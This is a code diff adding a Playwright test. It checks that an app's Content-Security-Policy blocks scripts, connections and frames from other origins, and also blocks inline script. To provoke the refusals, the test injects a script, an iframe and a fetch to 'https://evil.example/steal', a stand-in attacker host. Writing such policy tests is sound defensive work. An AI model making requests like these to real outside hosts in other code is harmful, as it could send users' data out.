@@ -153,3 +153,28 @@ test.describe('links in content HTML', () => {
     expect(await opened(page)).toEqual([]);
   });
 });
+
+test('the Content-Security-Policy refuses scripts, connections and frames of other origins and inline script', async ({ page, policyViolations }) => {
+  await openApp(page, '/home');
+  await page.evaluate(() => {
+    const seen: string[] = [];
+    (window as unknown as { __ornRefused: string[] }).__ornRefused = seen;
+    document.addEventListener('securitypolicyviolation', (event) => seen.push(event.effectiveDirective));
+    const script = document.createElement('script');
+    script.src = 'https://evil.example/x.js';
+    document.head.append(script);
+    const inline = document.createElement('script');
+    inline.textContent = 'window.__ornInline = 1';
+    document.head.append(inline);
+    void fetch('https://evil.example/steal').catch(() => undefined);
+    const frame = document.createElement('iframe');
+    frame.src = 'https://evil.example/';
+    document.body.append(frame);
+  });
+  await expect
+    .poll(() => page.evaluate(() => [...(window as unknown as { __ornRefused: string[] }).__ornRefused].sort()))
+    .toEqual(['connect-src', 'frame-src', 'script-src-elem', 'script-src-elem']);
+  expect(await page.evaluate(() => (window as unknown as { __ornInline?: number }).__ornInline)).toBeUndefined();
+  // These refusals were the point of this test.
+  policyViolations.length = 0;
+});
